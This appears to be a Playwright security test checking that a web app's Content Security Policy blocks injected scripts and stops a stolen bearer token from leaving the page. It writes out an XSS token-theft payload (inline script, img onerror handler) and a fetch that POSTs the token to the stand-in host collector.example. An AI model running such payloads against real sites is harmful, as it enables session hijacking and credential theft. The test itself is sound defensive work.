import { DEMO_ENROLLED, expect, test } from './support/fixtures';

// What an attacker who gets markup into the page would try: run a script that reads the bearer
// token, by every way in, and send the token to a host of their own.
const STEAL = "window.__stolen = localStorage.getItem('access_token')";

test('the page refuses an injected script, and a script that runs anyway cannot send the token away', async ({
  page,
  apiBase,
  signInThroughApi,
  storeToken,
  cspViolations,
}) => {
  await page.goto('/');
  await storeToken(await signInThroughApi(DEMO_ENROLLED));
  await page.reload();
  await expect(page.getByRole('heading', { level: 1 }).first()).toHaveText('Takipte Kalın', { timeout: 15_000 });

  await page.evaluate(
    ({ steal, foreignScript }) => {
      const inline = document.createElement('script');
      inline.textContent = steal;
      document.body.append(inline);

      const handler = document.createElement('img');
      handler.setAttribute('onerror', steal);
      handler.setAttribute('src', 'data:,');
      document.body.append(handler);

      // Our own API answers with JSON, but it is no place scripts may come from.
      const foreign = document.createElement('script');
      foreign.src = foreignScript;
      document.body.append(foreign);
    },
    { steal: STEAL, foreignScript: `${apiBase}/health` },
  );
  const sent = await page.evaluate(() =>
    fetch('https://collector.example/steal', { method: 'POST', body: localStorage.getItem('access_token') }).then(
      () => 'sent',
      () => 'refused',
    ),
  );

  expect(sent).toBe('refused');
  await expect
    .poll(() => [...cspViolations].sort())
    .toEqual(
      [
        'script-src-elem inline',
        'script-src-attr inline',
        `script-src-elem ${apiBase}/health`,
        'connect-src https://collector.example/steal',
      ].sort(),
    );
  expect(await page.evaluate(() => (window as unknown as { __stolen?: unknown }).__stolen)).toBeUndefined();
  // Taken here: every other refusal would fail the test.
  cspViolations.splice(0);
});
